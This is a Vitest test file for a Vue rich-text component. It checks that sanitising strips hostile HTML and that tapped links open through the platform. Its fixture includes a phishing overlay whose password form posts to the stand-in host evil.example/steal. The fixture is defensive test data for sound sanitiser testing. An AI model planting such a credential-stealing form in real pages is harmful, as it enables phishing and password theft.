// @vitest-environment jsdom
// DOMPurify does not sanitise under happy-dom, so this runs in jsdom.
import { mount } from '@vue/test-utils'
import { beforeEach, describe, expect, it } from 'vitest'

import { installPlatform } from '@/platform'
import { createFakePlatform, type FakePlatform } from '~tests/kit'

import RichText from './RichText.vue'

let fake: FakePlatform
// A new fake for each case starts with empty call records, so the `openURL` list below holds only
// what that case opened.
beforeEach(() => {
  fake = createFakePlatform()
  installPlatform(fake)
})

/**
 * Mixes markup that must vanish (style sheet, form, classes, overlay positioning) with content
 * that must survive (text formatting, picture, link).
 */
const HOSTILE = `
  <style>.q-page{display:none}</style>
  <div class="van-overlay" style="position:fixed;inset:0;z-index:9999;color:#c00;font-size:18px;text-align:center">
    <form action="https://evil.example/steal"><input type="password" name="p"><button>确认</button></form>
    <p>会员协议</p>
  </div>
  <p><img src="https://cdn.example/a.png" alt="示意图"><a href="https://a.example/doc"><span>查看原文</span></a></p>`

describe('RichText', () => {
  it('shows the text formatting and pictures of a hostile snippet, nothing laid over the app', () => {
    const w = mount(RichText, { props: { html: HOSTILE } })
    const root = w.element as HTMLElement
    expect(root.classList.contains('rich-text')).toBe(true)
    const body = root.firstElementChild!
    // Searches only below the body element, so the component's own classes on the root do not
    // count.
    expect(body.querySelector('style, form, input, button, [class]')).toBeNull()
    const box = body.querySelector('div')!
    expect([box.style.position, box.style.zIndex, box.style.inset]).toEqual(['', '', ''])
    // The colour is read back in normalised form: #c00 is #cc0000, and hex cc is 204.
    expect([box.style.color, box.style.fontSize, box.style.textAlign]).toEqual(['rgb(204, 0, 0)', '18px', 'center'])
    expect(root.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/a.png')
    expect(w.text()).toContain('会员协议')
  })

  it('opens a tapped link through the system instead of replacing the app', async () => {
    const w = mount(RichText, { props: { html: HOSTILE } })
    // The event starts on the span inside the link, so it has to bubble to be handled, and it must
    // be cancelable or `defaultPrevented` would stay false.
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    w.find('a span').element.dispatchEvent(event)
    expect(event.defaultPrevented).toBe(true)
    expect(fake.calls.openURL).toEqual(['https://a.example/doc'])
  })
})
